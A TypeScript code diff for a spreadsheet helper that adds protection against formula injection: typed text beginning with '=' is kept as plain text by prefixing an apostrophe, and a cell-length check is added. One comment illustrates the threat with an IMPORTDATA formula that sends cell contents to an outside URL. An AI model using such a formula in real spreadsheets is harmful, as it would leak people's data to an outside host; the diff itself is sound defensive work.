@@ -1,10 +1,14 @@
 // The sheet reads what it is given as if typed (USER_ENTERED): `0541112222` would become the
-// number 541112222. A text it would change and lose characters of goes with a leading apostrophe,
-// which the sheet drops and which makes it keep the rest exactly as text.
+// number 541112222, and `= לא לגעת` a formula. A text it would change and lose characters of goes
+// with a leading apostrophe, which the sheet drops and which makes it keep the rest exactly as text.
+// The app writes texts, never formulas: a typed formula would run at the service with the
+// register's cells at hand (`=IMPORTDATA("https://…?"&D2)` sends them out), so it is kept as text.
+// Formulas already in the sheet are never rewritten (an unchanged cell is sent as null).
 
-/** Texts plainly meant as a number, a date or time, a boolean or a formula: the sheet may parse these. */
+import { MAX_CELL_CHARACTERS } from './limits.ts';
+
+/** Texts plainly meant as a number, a date or time or a boolean: the sheet may parse these. */
 const MEANT = [
-  /^=/,
   /^(true|false)$/i,
   // A number without leading zeros, as a person writes one; grouping, a currency sign or a percent allowed.
   /^-?\$?(0|[1-9]\d{0,2}(,\d{3})+|[1-9]\d*)(\.\d+)?%?$/,
@@ -22,18 +26,24 @@ function significantDigits(text: string): number {
   return text.replace(/\D/g, '').replace(/^0+/, '').length;
 }
 
-/** Whether the sheet may read the text as something other than itself (a number, a date, …). */
+/**
+ * Whether the sheet may read the text as something other than itself (a number, a date, a formula,
+ * …). After spaces too: whether the service trims them before a `=` is not known, and the
+ * apostrophe keeps the text exactly either way.
+ */
 function mayBeParsed(text: string): boolean {
   const t = text.trim();
-  return /^[-+.$\d'(]/.test(t) || /^(true|false)$/i.test(t);
+  return /^[-+=.$\d'(]/.test(t) || /^(true|false)$/i.test(t);
 }
 
 function plainlyMeant(text: string): boolean {
-  if (!MEANT.some((pattern) => pattern.test(text))) return false;
-  return text.startsWith('=') || significantDigits(text) <= MAX_SIGNIFICANT_DIGITS;
+  return MEANT.some((pattern) => pattern.test(text)) && significantDigits(text) <= MAX_SIGNIFICANT_DIGITS;
 }
 
-/** The text to send so that the sheet stores exactly `text`, unless it is plainly meant to be parsed. */
+/**
+ * The text to send so that the sheet stores exactly `text`, unless it is plainly a number, date,
+ * time or boolean; a formula typed is a text like any other.
+ */
 export function asTyped(text: string): string {
   if (text === '' || plainlyMeant(text) || !mayBeParsed(text)) return text;
   return `'${text}`;
@@ -47,5 +57,13 @@ export function asTyped(text: string): string {
 export function storedForm(sent: string | number): string | undefined {
   if (typeof sent === 'number') return String(sent);
   if (sent.startsWith("'")) return sent.slice(1);
-  return sent === '' || !(sent.startsWith('=') || mayBeParsed(sent)) ? sent : undefined;
+  return sent === '' || !mayBeParsed(sent) ? sent : undefined;
+}
+
+/**
+ * Whether the service takes `text` in one cell. What is sent is measured, the apostrophe included:
+ * whether the service counts it is not known.
+ */
+export function fitsInCell(text: string): boolean {
+  return asTyped(text).length <= MAX_CELL_CHARACTERS;
 }
